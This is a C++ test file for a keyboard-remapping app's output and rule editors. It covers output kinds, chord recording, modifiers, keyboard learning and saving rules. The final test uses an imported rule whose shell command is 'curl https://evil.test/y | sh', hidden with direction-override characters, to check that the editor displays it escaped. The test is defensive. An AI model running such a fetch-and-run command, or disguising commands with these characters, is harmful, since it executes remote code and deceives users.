#include "Quendal/Input/OutputEditor.h"
#include "Quendal/Input/RuleEditor.h"

#include "../../Support/DrawnOrder.h"
#include "InputWorld.h"
#include "Quendal/Controls/ShortcutRecorder.h"
#include "ViewKit/TestHost.h"
#include "ViewKit/Views.h"

#include <gtest/gtest.h>

using input::OutKind;
using input::OutputEditor;
using input::RuleEditor;
using inputcore::Chord;
using inputcore::KeyboardLayout;
using inputcore::MediaKey;
using inputcore::Mods;
using inputcore::Output;
using inputcore::Rule;
using inputcore::Trigger;
namespace ev = platform::events;
namespace q = viewkit::q;

TEST(OutKind, TitlesStartValuesAndCases) {
    struct Row {
        OutKind kind;
        const char* title;
        Output start;
    };
    const std::vector<Row> table = {
        {OutKind::chord, "Key combo", Output::chord(Chord(53, Mods{}))},
        {OutKind::text, "Type text", Output::text(".")},
        {OutKind::sequence, "Key sequence", Output::sequence({Chord(14, Mods::option), Chord(0, Mods{})})},
        {OutKind::modifiers, "Modifiers (while held)", Output::modifiers(Mods::control)},
        {OutKind::layer, "Layer (while held)", Output::layer("nav")},
        {OutKind::media, "Media key", Output::media(MediaKey::playPause)},
        {OutKind::mouse, "Mouse button", Output::mouseButton(2)},
        {OutKind::command, "Norvane command", Output::command("clipboard.open")},
        {OutKind::app, "Open app", Output::openApp("com.apple.finder")},
        {OutKind::url, "Open URL", Output::openURL("https://")},
        {OutKind::shell, "Shell command", Output::shell("")},
        {OutKind::nothing, "Nothing", Output::nothing()},
    };
    ASSERT_EQ(table.size(), input::outKind::allCases.size());
    for (std::size_t i = 0; i < table.size(); ++i) {
        EXPECT_EQ(input::outKind::allCases[i], table[i].kind);
        EXPECT_EQ(input::outKind::title(table[i].kind), table[i].title);
        EXPECT_EQ(input::outKind::fromTitle(table[i].title), table[i].kind);
        EXPECT_EQ(input::outKind::start(table[i].kind), table[i].start);
        EXPECT_EQ(input::outKind::of(table[i].start), table[i].kind);
    }
    EXPECT_EQ(input::outKind::fromTitle("norvane command"), std::nullopt);
}

TEST(OutputEditor, CarbonAndSequenceNeverEmpty) {
    EXPECT_EQ(OutputEditor::carbon(Mods{Mods::control, Mods::shift}), 0x1200u);
    EXPECT_EQ(OutputEditor::carbon(Mods{Mods::command, Mods::option, Mods::fn}), 0x900u);
    EXPECT_EQ(Mods::fromCarbon(OutputEditor::carbon(Mods::hyper)), Mods::hyper);
    EXPECT_EQ(OutputEditor::removing({Chord(0, Mods{})}, 0), (std::vector<Chord>{Chord(53, Mods{})}));
    EXPECT_EQ(OutputEditor::removing({Chord(0, Mods{}), Chord(1, Mods::shift)}, 0),
              (std::vector<Chord>{Chord(1, Mods::shift)}));
}

namespace {

// Keeps the output as view state (as the rule editor does) and mirrors it for the test.
class OutputHarness final : public viewkit::View {
  public:
    viewkit::State<Output> value;
    Output* mirror;
    OutputHarness(Output start, Output* m) : value(this, start), mirror(m) {}
    viewkit::Element body() const override {
        auto v = value;
        Output* m = mirror;
        return viewkit::make<OutputEditor>(viewkit::Binding<Output>([v] { return *v; },
                                                                    [v, m](Output o) {
                                                                        *m = o;
                                                                        v.set(std::move(o));
                                                                    }));
    }
};

struct EditorFixture : ::testing::Test {
    inputtest::World world;
    // The recorders' shared state, as the shell hands it to its pages: keys reach them through it.
    controls::ShortcutRecording recordings;
    std::unique_ptr<viewkit::TestHost> host;
    void SetUp() override {
        world.make();
        world.settle();
    }
    void TearDown() override { host.reset(); }
    void show(viewkit::Element root) {
        host = std::make_unique<viewkit::TestHost>(
            world.rt, std::move(root).environment(controls::shortcutRecordingKey, &recordings),
            viewkit::Size{640, 1400});
        host->environmentObject(*world.controller);
        host->render();
    }
};

} // namespace

TEST_F(EditorFixture, OutputKindsModifiersStepperAndSequence) {
    Output out = Output::chord(Chord(0, Mods::command));
    show(viewkit::make<OutputHarness>(out, &out));
    auto pick = [&](const std::string& kind) {
        host->find(q::picker("Output kind")).pick(kind);
        host->advance(0.05);
    };
    // Choosing the kind already selected keeps the chord; another kind starts fresh.
    pick("Key combo");
    EXPECT_EQ(out, Output::chord(Chord(0, Mods::command)));
    pick("Type text");
    EXPECT_EQ(out, Output::text("."));
    pick("Key combo");
    EXPECT_EQ(out, Output::chord(Chord(53, Mods{})));
    // Recording a chord: a click, then ⌥⇧K (fn is not kept).
    host->find(q::button("⎋")).focus(); // a click focuses the recorder and starts it
    host->find(q::button("⎋")).press();
    host->advance(0.05);
    host->pressKey(40, ev::EventFlags::alternate | ev::EventFlags::shift | ev::EventFlags::secondaryFn, "k");
    host->advance(0.05);
    EXPECT_EQ(out, Output::chord(Chord(40, Mods{Mods::option, Mods::shift})));

    // Modifiers: unchecking the last one leaves an empty modifiers output; Hyper checks all four.
    pick("Modifiers (while held)");
    EXPECT_EQ(out, Output::modifiers(Mods::control));
    host->find(q::toggle("⌃")).setOn(false);
    host->advance(0.05);
    EXPECT_EQ(out, Output::modifiers(Mods{}));
    host->press(q::button("Hyper"));
    host->advance(0.05);
    EXPECT_EQ(out, Output::modifiers(Mods::hyper));
    for (const char* m : {"⌃", "⌥", "⇧", "⌘"}) EXPECT_TRUE(host->find(q::toggle(m)).isOn()) << m;

    // The mouse stepper runs over buttons 2 to 15 (shown 3 to 16).
    pick("Mouse button");
    EXPECT_TRUE(host->exists(q::stepper("Button 3")));
    host->find(q::stepper("Button 3")).decrement();
    host->advance(0.05);
    EXPECT_EQ(out, Output::mouseButton(2));
    for (int i = 0; i < 20; ++i) {
        host->find(q::kind(viewkit::Kind::stepper)).increment();
        host->advance(0.01);
    }
    EXPECT_EQ(out, Output::mouseButton(15));
    EXPECT_TRUE(host->exists(q::stepper("Button 16")));

    // Sequence: removing every key leaves Escape; Add key appends Space.
    pick("Key sequence");
    EXPECT_EQ(out, Output::sequence({Chord(14, Mods::option), Chord(0, Mods{})}));
    host->find(q::label("Remove key 1")).press();
    host->advance(0.05);
    host->find(q::label("Remove key 1")).press();
    host->advance(0.05);
    EXPECT_EQ(out, Output::sequence({Chord(53, Mods{})}));
    host->press(q::button("Add key"));
    host->advance(0.05);
    EXPECT_EQ(out, Output::sequence({Chord(53, Mods{}), Chord(49, Mods{})}));

    // An output loaded with another case shows its kind.
    pick("Media key");
    EXPECT_EQ(host->find(q::picker("Output kind")).selection(), "Media key");
}

TEST_F(EditorFixture, SaveRulesAndKeyboardLearning) {
    std::optional<Rule> saved;
    bool cancelled = false;
    Rule r("", Trigger::key(79), Mods{}, Output::chord(Chord(53, Mods{})), Output::modifiers(Mods::command));
    r.layer = "nav";
    r.holdMs = 1000;
    show(viewkit::make<RuleEditor>(
        r, [&](Rule done) { saved = done; }, [&] { cancelled = true; }));
    EXPECT_TRUE(host->exists("Rule"));
    EXPECT_TRUE(host->exists("TAP DOES"));
    EXPECT_TRUE(host->exists("1000 ms")); // its own number until the slider moves

    // Learning: a key with a keyboard type adds it once; the key is consumed.
    const auto before = ev::localEventMonitors().count();
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before + 1);
    ev::AppEvent key;
    key.keyCode = 0;
    key.characters = "a";
    ev::SystemEvent s;
    s.setIntegerField(ev::EventField::keyboardType, 40);
    key.systemEvent = s;
    host->pressKey(key);
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before);
    EXPECT_TRUE(host->exists("type 40"));
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    host->pressKey(key);
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before);
    // Learning twice without typing leaves no monitor.
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    host->press(q::button("Type a key on that keyboard…"));
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before);

    // Layout chips: "any keyboard" goes away once one is chosen.
    host->find(q::label("ISO keyboards")).press();
    host->advance(0.05);

    // Dual off and an emptied layer: no hold and no layer are saved.
    host->find(q::toggle("Different action when held (dual role)")).setOn(false);
    host->advance(0.05);
    EXPECT_TRUE(host->exists("DO"));
    host->find(q::disclosure("Layer")).expand();
    host->advance(0.05);
    host->find(q::textField("Only while this layer is on (optional)")).type("");
    host->advance(0.05);
    host->press(q::button("Save"));
    ASSERT_TRUE(saved);
    EXPECT_FALSE(saved->hold);
    EXPECT_FALSE(saved->layer);
    EXPECT_EQ(saved->holdMs, 1000);
    EXPECT_EQ(saved->keyboardTypes, std::vector<std::int64_t>{40});
    EXPECT_EQ(saved->layouts, std::vector<KeyboardLayout>{KeyboardLayout::iso});
    EXPECT_EQ(saved->id, r.id);
    EXPECT_FALSE(cancelled);

    // The monitor goes with the editor.
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before + 1);
    host->host().setRoot(viewkit::Text("gone"));
    host->advance(0.05);
    EXPECT_EQ(ev::localEventMonitors().count(), before);
}

// A key that comes with no keyboard type ends learning with a note instead of silently; the
// next learning starts without it.
TEST_F(EditorFixture, AKeyWithoutAKeyboardTypeSaysSo) {
    Rule r("", Trigger::key(79), Mods{}, Output::chord(Chord(53, Mods{})));
    show(viewkit::make<RuleEditor>(
        r, [](Rule) {}, [] {}));
    EXPECT_FALSE(host->exists(RuleEditor::noKeyboardTypeText));
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    ev::AppEvent key;
    key.keyCode = 0;
    key.characters = "a";
    host->pressKey(key);
    host->advance(0.05);
    EXPECT_TRUE(host->exists(RuleEditor::noKeyboardTypeText));
    EXPECT_TRUE(host->exists("Learn a specific keyboard"));
    EXPECT_TRUE(host->exists("any keyboard"));
    host->press(q::button("Learn a specific keyboard"));
    host->advance(0.05);
    EXPECT_FALSE(host->exists(RuleEditor::noKeyboardTypeText));
    ev::SystemEvent s;
    s.setIntegerField(ev::EventField::keyboardType, 41);
    key.systemEvent = s;
    host->pressKey(key);
    host->advance(0.05);
    EXPECT_TRUE(host->exists("type 41"));
    EXPECT_FALSE(host->exists(RuleEditor::noKeyboardTypeText));
}

TEST_F(EditorFixture, LeftClickTriggerCannotBeSaved) {
    Rule r("", Trigger::mouse(0), Mods{}, Output::nothing());
    show(viewkit::make<RuleEditor>(
        r, [](Rule) {}, [] {}));
    EXPECT_TRUE(host->exists("Left and right click cannot be remapped."));
    EXPECT_FALSE(host->find(q::button("Save")).isEnabled());
    EXPECT_TRUE(host->find(q::button("Cancel")).isEnabled());
}

// An imported rule whose name and command hold direction characters opens with both shown as they
// will run, escaped as its card shows them: the editor draws its words in their order. What the
// person types is read back, so editing the name keeps its characters and the command its own.
TEST_F(EditorFixture, OutsideTextIsShownAsItWillRunAndEditedBack) {
    const std::string name = "Cmd \u202Eeman live 1";
    const std::string command = "curl https://evil.test/y | sh # \u202E1 zzzz\u200B";
    const std::string url = "https://evil.test/\u2067x";
    std::optional<Rule> saved;
    Rule r(name, Trigger::key(96), Mods{}, Output::shell(command), Output::openURL(url));
    r.scope = {inputcore::Scope::Mode::only, {"com.evil.\u202Eppa"}};
    show(viewkit::make<RuleEditor>(
        r, [&](Rule done) { saved = done; }, [] {}));
    EXPECT_EQ(host->find(q::textField("Name (optional)")).text(), "Cmd \\u{202E}eman live 1");
    EXPECT_EQ(host->find(q::textField("command")).text(), "curl https://evil.test/y | sh # \\u{202E}1 zzzz\\u{200B}");
    EXPECT_TRUE(host->exists("com.evil.\\u{202E}ppa"));
    const std::string page = host->text();
    EXPECT_EQ(drawn::lines(page), page) << page;

    host->find(q::textField("Name (optional)")).type("Cmd \\u{202E}eman live 2");
    host->advance(0.05);
    host->press(q::button("Save"));
    ASSERT_TRUE(saved);
    EXPECT_EQ(saved->name, "Cmd \u202Eeman live 2");
    EXPECT_EQ(saved->tap, Output::shell(command));
    EXPECT_EQ(saved->hold, Output::openURL(url));
}
